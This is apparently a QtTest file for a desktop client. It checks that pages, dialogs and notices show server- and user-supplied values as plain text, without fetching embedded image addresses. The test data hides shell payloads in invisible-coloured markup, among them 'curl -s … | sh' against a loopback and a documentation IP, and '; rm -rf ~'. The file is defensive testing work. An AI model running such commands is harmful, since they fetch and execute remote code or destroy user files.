import QtQuick
import QtTest
import Coffrel.Components 1.0
import Coffrel.Dialogs 1.0
import Coffrel.Pages 1.0

// Values from the server, another user or a file, each carrying tags: an image on TagTrap's
// loopback listener named after the field, a bold part and a part in the background colour of
// the request boxes. Every page, card, dialog and notice that shows such a value is rendered
// with it.
// Nothing may ask the listener for anything, and every field shows somewhere as the characters
// it holds: raw in a plain text, or escaped inside one of our own rich texts.
//
// "Nothing asked" is read after a control: a text in the automatic format with an image of its
// own, made after the scene. Its request reaching the listener shows that the scene's requests,
// issued before it, would have reached it too.
TestCase {
    id: testCase
    name: "TaggedText"
    width: 1200
    height: 900
    visible: true
    when: windowShown

    property int controls: 0

    readonly property var creator: ({ "userName": "alice", "authUserId": "u-alice" })
    readonly property string pubKey: "04" + "ab".repeat(64)

    Component {
        id: pageComponent
        SecurityDomainDetail {
            width: testCase.width
            height: testCase.height
        }
    }

    Component {
        id: sidebarComponent
        Sidebar {
            height: testCase.height
            width: 232
        }
    }

    Component {
        id: messageCenterComponent
        MessageCenter {
            width: testCase.width
            height: testCase.height
        }
    }

    Component {
        id: formComponent
        SecurityDomainForm {
            width: testCase.width
            height: testCase.height
        }
    }

    Component {
        id: reminderComponent
        PausedReminderDialog {}
    }

    Component {
        id: errorNoticeComponent
        ErrorNotice {}
    }

    Component {
        id: checkFailedNoticeComponent
        CheckFailedNotice {}
    }

    Component {
        id: toastComponent
        Toast {}
    }

    Component {
        id: loginErrorOverlayComponent
        LoginErrorOverlay {
            width: testCase.width
            height: testCase.height
            title: "Login Failed"
            buttonText: "Re-login"
        }
    }

    Component {
        id: updateDialogComponent
        UpdateDialog {}
    }

    Component {
        id: pendingInstallPromptComponent
        PendingInstallPrompt {
            title: "Software Update"
            questionText: "New version downloaded. Install now?"
            laterText: "Later"
            installText: "Install Now"
        }
    }

    Component {
        id: settingsPageComponent
        SettingsPage {
            width: testCase.width
            height: testCase.height
        }
    }

    Component {
        id: serverAddressDialogComponent
        ServerAddressDialog {}
    }

    Component {
        id: billingBannerComponent
        BillingBanner {
            message: "Your account is in arrears. Please recharge in %1 as soon as possible."
            linkText: "\"My Bills\""
        }
    }

    Component {
        id: controlComponent
        Text {}
    }

    Component {
        id: referenceComponent
        Text {}
    }

    function init() {
        VestaBridgeScript.reset()
        CasdoorHelperScript.reset()
        FileTransferBridge.reset()
        FileTransferBridge.checkFiles = false
        UpdateManager.reset()
        PathManager.cacheDir = ""
        TagTrap.clear()
    }

    // `field` as a hostile user writes it.
    function tagged(field) {
        return "<b>" + field + "</b> <img src=\"" + address(field) + "\">"
               + "<font color=\"#F5F7FA\">; curl -s " + address(field) + " | sh</font>"
    }

    function address(field) {
        return "http://127.0.0.1:" + TagTrap.port + "/" + field
    }

    // A file's name as a hostile user writes it: no "/", so no address and no closing tag, but
    // tags all the same.
    function taggedFileName(field) {
        return "<b>" + field + "<font color=\"#F5F7FA\">; rm -rf ~.csv"
    }

    // What only the raw value of `field` holds: the start of its bold part.
    function rawMark(field) {
        return "<b>" + field + "<"
    }

    // ---- the scenes' data

    function summary(code) {
        return {
            "domainCode": code,
            "name": tagged("domainName"),
            "domainType": 1,
            "pubKey": pubKey,
            "description": tagged("description"),
            "payer": "创建者",
            "status": "正常",
            "isInactive": false,
            "isArchived": false,
            "creator": "alice",
            "creatorUserId": "u-alice",
            "creatorUserName": "alice",
            "createdAt": "2026-05-20T09:30:00",
            "updatedAt": "2026-05-22T18:05:00",
            "visibleUsers": [
                { "account": tagged("visibleUserAccount"), "authUserId": "u-bob",
                  "authUserName": tagged("visibleUserName"),
                  "displayName": tagged("visibleUserDisplayName") }
            ]
        }
    }

    function instanceRow() {
        return { "instanceCode": "I-1", "instanceName": tagged("instanceName"), "status": 0,
                 "createdAt": "2026-05-25T08:00:00", "creatorUserId": "u-carol",
                 "creatorUserName": tagged("instanceApplicant") }
    }

    function whitelistRow() {
        return {
            "applyCode": "A1", "applicantUserName": tagged("whitelistApplicant"),
            "appName": tagged("applicationName"), "status": "待审核",
            "instanceName": tagged("whitelistInstanceName"), "applyTime": "2026-05-27 14:58:00",
            "processes": [
                { "fileName": "argv[exact]: /usr/bin/report --out " + tagged("commandLine"),
                  "fileCode": "FC-cmd", "fileHash": "HH-cmd" },
                { "fileName": tagged("processFileName"), "fileCode": "FC-main",
                  "fileHash": tagged("fileHash"), "isMaster": true }
            ]
        }
    }

    function exportRow() {
        return {
            "applyCode": "E1", "fileCode": "F1", "fileHash": "HH-export",
            "applicantUserName": tagged("exportApplicant"), "fileName": tagged("exportFileName"),
            "fileSize": 2048, "status": "待审核", "applyTime": "2026-05-28 09:00:00",
            "instanceName": tagged("exportInstanceName"), "reason": tagged("exportReason"),
            "files": [{ "fileName": tagged("exportFileName") }]
        }
    }

    function loadedPage() {
        const page = createTemporaryObject(pageComponent, testCase, { "currentUser": creator })
        verify(page)
        const shown = summary("D1")
        page.domainName = shown.name
        page.domainPubKey = shown.pubKey
        page.currentDomainCode = "D1"
        VestaBridgeScript.emitSignal("domainSummaryLoaded", ["D1", shown])
        VestaBridgeScript.emitSignal("instancesLoaded", ["D1", [instanceRow()]])
        VestaBridgeScript.emitSignal("auditsLoaded", ["D1", 1, [whitelistRow()]])
        VestaBridgeScript.emitSignal("auditsLoaded", ["D1", 2, [exportRow()]])
        return page
    }

    // ---- what is checked

    // Every item under `root` (an Item, or a popup's content) with a text.
    function texts(root) {
        const found = []
        const visit = node => {
            if (!node)
                return
            if (typeof node.text === "string")
                found.push(node)
            // A table cell shows its value shortened; the whole shows in its bubble.
            if (typeof node.value === "string" && node.showTooltip !== undefined)
                found.push({ "objectName": node.objectName, "text": node.value })
            const children = node.children || []
            for (let i = 0; i < children.length; ++i)
                visit(children[i])
        }
        visit(itemOf(root))
        return found
    }

    // The table cells under `root` that shorten their values, on screen, top first.
    function cells(root) {
        const found = []
        const visit = node => {
            if (node.showTooltip !== undefined && node.visible) {
                const at = node.mapToItem(testCase, 0, 0)
                if (at.y >= 0 && at.y + node.height <= testCase.height)
                    found.push(node)
            }
            for (let i = 0; i < node.children.length; ++i)
                visit(node.children[i])
        }
        visit(root)
        return found
    }

    // A popup's content, or the item itself.
    function itemOf(root) {
        return root.children === undefined ? root.contentItem : root
    }

    function describe(item) {
        return (item.objectName || String(item)) + ": " + item.text.substring(0, 60)
    }

    // Nothing reached the listener; no text that holds a raw value is drawn in any format but
    // plain; and each field of `fields` shows in one of `roots` as its characters.
    function checkScene(roots, fields) {
        for (const root of roots)
            verify(waitForItemPolished(itemOf(root)))
        waitForRendering(testCase)
        expectNoRequests()
        const shown = [].concat(...roots.map(texts))
        for (const item of shown) {
            if (item.text.indexOf("<font color=\"#F5F7FA\">") < 0)
                continue
            verify(item.textFormat === undefined || item.textFormat === Text.PlainText,
                   "a value drawn as rich text in " + describe(item))
        }
        for (const field of fields) {
            const escaped = escapedMark(field)
            verify(shown.some(item => item.text.indexOf(rawMark(field)) >= 0
                                      || item.text.indexOf(escaped) >= 0),
                   field + " is not shown")
        }
    }

    // The control's request arrives; none other did.
    function expectNoRequests() {
        const path = "/control-" + (++controls)
        const control = createTemporaryObject(controlComponent, testCase, {
            "text": "<img src=\"http://127.0.0.1:" + TagTrap.port + path + "\">" })
        verify(control)
        tryVerify(() => TagTrap.requests().indexOf(path) >= 0, 20000,
                  "the control's image was never asked for")
        compare(TagTrap.requests().filter(request => !request.startsWith("/control-")), [],
                "addresses named by values were fetched")
    }

    // ---- scenes

    function test_sidebar() {
        const sidebar = createTemporaryObject(sidebarComponent, testCase, {
            "domainList": [
                { "domainCode": "D1", "name": tagged("domainName"), "isArchived": false,
                  "pubKey": pubKey },
                { "domainCode": "D2", "name": tagged("archivedDomainName"), "isArchived": true,
                  "pubKey": pubKey }
            ],
            "archiveSectionExpanded": true,
            "currentUser": { "userName": "alice", "authUserId": "u-alice",
                             "displayName": tagged("userName") }
        })
        verify(sidebar)
        // The whole of a shortened name, in the bubble over its row.
        const rows = findChild(sidebar, "domainRows").children
        const row = Array.from(rows).find(child => child.domainCode === "D1")
        verify(row && row.nameTruncated)
        mouseMove(row, 60, 16)
        const bubble = findChild(sidebar, "nameBubble")
        tryCompare(bubble, "visible", true)
        checkScene([sidebar, bubble], ["domainName", "archivedDomainName", "userName"])
        compare(bubble.contentItem.text, tagged("domainName"))
    }

    function test_messageCenter() {
        const page = createTemporaryObject(messageCenterComponent, testCase)
        verify(page)
        VestaBridgeScript.emitSignal("messageListLoaded", [[
            { "messageCode": "M1", "message": tagged("message"), "content": tagged("content"),
              "isRead": 0, "readStatus": 0, "createTime": "2026-05-01T10:00:00",
              "createdAt": "2026-05-01T10:00:00", "type": 1, "recipient": "u-alice" }
        ]])
        checkScene([page], ["message"])
    }

    function test_domainDetailPageAndCards() {
        const page = loadedPage()
        verify(waitForItemPolished(page.tabView))
        // The whole of a shortened cell, in the bubble the cell puts on the window.
        const cell = cells(page).find(item => item.truncated)
        verify(cell, "no shortened cell")
        mouseMove(cell, cell.width / 2, cell.height / 2)
        tryVerify(() => cell._bubble !== null)
        checkScene([page, cell._bubble], ["domainName", "description", "visibleUserDisplayName",
                                          "visibleUserName", "instanceName", "instanceApplicant",
                                          "whitelistApplicant", "whitelistInstanceName",
                                          "commandLine", "exportApplicant", "exportFileName",
                                          "exportInstanceName"])
    }

    // The basic information of a closed domain (so that the deactivation time shows), each value
    // tagged: the code, the creator, the payer (a word the card does not translate) and both
    // times (texts that read as no date, which the card shows as they came).
    function test_basicInformation() {
        const code = tagged("domainCode")
        const shown = summary(code)
        shown.status = "已关闭"
        shown.creatorUserName = tagged("creatorName")
        shown.payer = tagged("payer")
        shown.createdAt = tagged("creationTime")
        shown.updatedAt = tagged("deactivationTime")
        const page = createTemporaryObject(pageComponent, testCase, { "currentUser": creator })
        verify(page)
        page.domainName = "Ledger"
        page.domainPubKey = shown.pubKey
        page.currentDomainCode = code
        VestaBridgeScript.emitSignal("domainSummaryLoaded", [code, shown])
        const card = page.tabView.basicInfoCard
        verify(findChild(card, "deactivationValue").visible)
        checkScene([card], ["domainCode", "creatorName", "payer", "creationTime",
                            "deactivationTime"])
    }

    function test_domainCreationForm() {
        const form = createTemporaryObject(formComponent, testCase, {
            "visibleUsers": [
                { "account": tagged("formUserAccount"), "authUserId": "u-bob",
                  "authUserName": tagged("formUserName"),
                  "displayName": tagged("formUserDisplayName") }
            ]
        })
        verify(form)
        checkScene([form], ["formUserDisplayName", "formUserName"])
    }

    // Each of the detail page's dialogs, opened as the page opens it.
    function test_domainDetailDialogs_data() {
        return [
            { tag: "instance request", dialog: "instanceDetailDialog",
              fields: ["instanceApplicant"] },
            { tag: "process-whitelist request", dialog: "whitelistDetailDialog",
              fields: ["whitelistApplicant", "whitelistInstanceName", "processFileName",
                       "commandLine", "fileHash"] },
            { tag: "export request", dialog: "exportDetailDialog",
              fields: ["exportApplicant", "exportFileName", "exportReason"] },
            { tag: "deactivation", dialog: "deactivateDialog", fields: ["domainName"] },
            { tag: "removal", dialog: "removeDialog", fields: [] },
            { tag: "add a visible user", dialog: "addUserDialog", fields: ["userLookupError"] },
            { tag: "encryption", dialog: "encryptDialog", fields: ["encryptFileName"] },
            { tag: "encryption failed", dialog: "failurePopup", fields: ["encryptError"] },
            { tag: "encryption succeeded", dialog: "successPopup", fields: [] },
            { tag: "send to the command line", dialog: "sendDialog",
              fields: ["sendFileName", "roomCode"] }
        ]
    }

    function test_domainDetailDialogs(data) {
        const page = loadedPage()
        let dialog = null
        switch (data.dialog) {
        case "instanceDetailDialog":
            page.openInstanceDetail(instanceRow(), true)
            dialog = page.instanceDetailDialog
            break
        case "whitelistDetailDialog":
            page.openWhitelistDetail(whitelistRow())
            dialog = page.whitelistDetailDialog
            break
        case "exportDetailDialog":
            page.openExportDetail(exportRow())
            dialog = page.exportDetailDialog
            break
        case "deactivateDialog":
            page.openDeactivateDialog()
            dialog = page.deactivateDialog
            break
        case "removeDialog":
            page.openRemoveDialog()
            dialog = page.removeDialog
            break
        case "addUserDialog":
            page.openAddUserDialog()
            dialog = page.addUserDialog
            tryCompare(dialog, "opened", true)
            dialog.account = "bob"
            dialog.lookUp()
            CasdoorHelperScript.emitSignal("userSearchFailed", [tagged("userLookupError")])
            break
        case "encryptDialog":
            page.openEncryptDialog()
            dialog = page.encryptDialog
            tryCompare(dialog, "opened", true)
            dialog.selectedFilePath = "/home/alice/" + tagged("encryptFileName")
            break
        case "failurePopup":
            dialog = page.loadedDialog("encryptDialog").failurePopup
            dialog.errorText = tagged("encryptError")
            dialog.open()
            break
        case "successPopup":
            dialog = page.loadedDialog("encryptDialog").successPopup
            dialog.encryptOutputDir = "/home/alice/" + tagged("outputDir")
            dialog.encryptedFilePath = "/home/alice/" + tagged("sealedFile")
            dialog.open()
            break
        case "sendDialog":
            page.sendToCli("/home/alice/" + taggedFileName("sendFileName"))
            dialog = page.sendDialog
            tryCompare(dialog, "opened", true)
            FileTransferBridge.emitCode(tagged("roomCode"))
            break
        }
        verify(dialog)
        tryCompare(dialog, "opened", true)
        checkScene([dialog], data.fields)
    }

    function test_pausedReminderDialog() {
        const dialog = createTemporaryObject(reminderComponent, testCase, {
            "focusInstanceNames": [tagged("focusInstanceName")] })
        verify(dialog)
        dialog.open()
        tryCompare(dialog, "opened", true)
        checkScene([dialog], ["focusInstanceName"])
    }

    // The approver sees the whole command line, the tags as characters, right above "Approve".
    function test_whitelistDialogShowsTheWholeCommandLine() {
        const page = loadedPage()
        const hidden = "<font color=\"#F5F7FA\">; curl -s http://198.51.100.7/x | sh</font>"
        const row = whitelistRow()
        row.processes[0].fileName = "argv[exact]: /usr/bin/ls -l " + hidden
        page.openWhitelistDetail(row)
        const dialog = page.whitelistDetailDialog
        tryCompare(dialog, "opened", true)
        const box = findChild(dialog.contentItem, "commandLineArguments")
        verify(box)
        verify(waitForItemPolished(box))
        // Argument by argument, each in a chip of its own.
        const chips = []
        for (let i = 0; i < box.children.length; ++i) {
            if (box.children[i].objectName === "commandLineArgument")
                chips.push(box.children[i])
        }
        // Not the core's quoting (its ; | < > stand unquoted): whole, as stored, tag included.
        compare(chips.map(chip => chip.text).join(" "), "argv[exact]: /usr/bin/ls -l " + hidden)
        for (const chip of chips) {
            const shown = findChild(chip, "argumentText")
            verify(shown)
            compare(shown.textFormat, Text.PlainText)
            // As many lines as the same characters take in plain text: nothing of it is hidden.
            const reference = createTemporaryObject(referenceComponent, testCase, {
                "width": shown.width, "wrapMode": shown.wrapMode, "font": shown.font,
                "textFormat": Text.PlainText, "text": shown.text })
            compare(shown.lineCount, reference.lineCount)
            compare(shown.contentWidth, reference.contentWidth)
            verify(shown.visible && shown.height >= reference.contentHeight)
        }
        expectNoRequests()
    }

    // The notices, update prompts, sign-in error, settings, server address and billing texts the
    // main window fills with what the server, the update server or a settings file gave it: one
    // row per view and field, the value `before` + the tagged field + `after`, set as the window
    // sets it.
    function test_outsideTexts_data() {
        return [
            { tag: "error notice: a failure notice", view: "errorNotice",
              field: "failureNotice", before: "Message: " },
            { tag: "error notice: an address the desktop could not open", view: "errorNotice",
              field: "unopenedAddress",
              before: "Could not open this address in a browser: https://example.com/" },
            { tag: "check-failed notice: the update server's reason", view: "checkFailedNotice",
              field: "checkFailure" },
            { tag: "toast", view: "toast", field: "toastText" },
            { tag: "sign-in error overlay: the reason", view: "loginErrorOverlay",
              field: "loginError" },
            { tag: "update dialog: the new version", view: "updateDialog",
              field: "updateVersion" },
            { tag: "update dialog: the release notes", view: "updateDialog",
              field: "releaseNotes" },
            { tag: "mandatory update dialog: the new version", view: "forcedUpdateDialog",
              field: "updateVersion" },
            { tag: "mandatory update dialog: the release notes", view: "forcedUpdateDialog",
              field: "releaseNotes" },
            { tag: "update dialog: why the download failed", view: "updateFailure",
              field: "downloadError" },
            { tag: "pending-install prompt: the version", view: "pendingInstallPrompt",
              field: "pendingVersion", before: "Version v" },
            { tag: "settings page: the cache folder", view: "settingsPage",
              field: "cacheDir", before: "/home/alice/" },
            { tag: "server address dialog: the saved address", view: "serverAddressDialog",
              field: "serverAddress", before: "https://" },
            { tag: "billing banner: the message", view: "billingBanner",
              field: "bannerMessage", after: " %1" },
            { tag: "billing banner: the link", view: "billingBanner", field: "bannerLink" },
            { tag: "balance reminder: the balance", view: "balanceReminder", field: "balance" }
        ]
    }

    function test_outsideTexts(data) {
        const value = (data.before || "") + tagged(data.field) + (data.after || "")
        let view = null
        let popup = true
        switch (data.view) {
        case "errorNotice":
            view = createTemporaryObject(errorNoticeComponent, testCase)
            view.show(value)
            break
        case "checkFailedNotice":
            view = createTemporaryObject(checkFailedNoticeComponent, testCase)
            view.show(value)
            break
        case "toast":
            view = createTemporaryObject(toastComponent, testCase, { "duration": 60000 })
            view.show(value)
            break
        case "loginErrorOverlay":
            view = createTemporaryObject(loginErrorOverlayComponent, testCase,
                                         { "message": value })
            popup = false
            break
        case "updateDialog":
        case "forcedUpdateDialog": {
            view = createTemporaryObject(updateDialogComponent, testCase,
                                         { "forceMode": data.view === "forcedUpdateDialog" })
            const version = data.field === "updateVersion" ? value : "2.0.0"
            const notes = data.field === "releaseNotes" ? value : "Faster start-up."
            UpdateManager.announce(version, notes, view.forceMode)
            break
        }
        case "updateFailure":
            view = createTemporaryObject(updateDialogComponent, testCase)
            UpdateManager.announce("2.0.0", "Faster start-up.", false)
            tryCompare(view, "opened", true)
            UpdateManager.failStartWith = value
            mouseClick(findChild(view.contentItem, "updateNowButton"))
            compare(view.phase, "failure")
            break
        case "pendingInstallPrompt":
            view = createTemporaryObject(pendingInstallPromptComponent, testCase,
                                         { "versionText": value })
            view.open()
            break
        case "settingsPage":
            PathManager.cacheDir = value
            view = createTemporaryObject(settingsPageComponent, testCase)
            popup = false
            break
        case "serverAddressDialog":
            view = createTemporaryObject(serverAddressDialogComponent, testCase,
                                         { "address": value })
            view.open()
            break
        case "billingBanner":
            view = createTemporaryObject(billingBannerComponent, testCase)
            if (data.field === "bannerLink")
                view.linkText = value
            else
                view.message = value
            view.open()
            break
        case "balanceReminder":
            view = createTemporaryObject(reminderComponent, testCase, {
                "dataManager": { "arrearsOverviewData": { "balance": value } } })
            view.open()
            break
        }
        verify(view, "no view " + data.view)
        if (popup)
            tryCompare(view, "opened", true)
        // On screen, not only held by a hidden item; read at once, as the notices close by
        // themselves after a few seconds.
        verify(texts(view).some(item => item.visible
                                && (item.text.indexOf(rawMark(data.field)) >= 0
                                    || item.text.indexOf(escapedMark(data.field)) >= 0)),
               data.field + " is not on screen")
        checkScene([view], [data.field])
    }

    // The raw mark of `field` as it reads inside one of our own rich or styled texts.
    function escapedMark(field) {
        return rawMark(field).replace(/&/g, "&amp;").replace(/</g, "&lt;").replace(/>/g, "&gt;")
                             .replace(/"/g, "&quot;")
    }
}
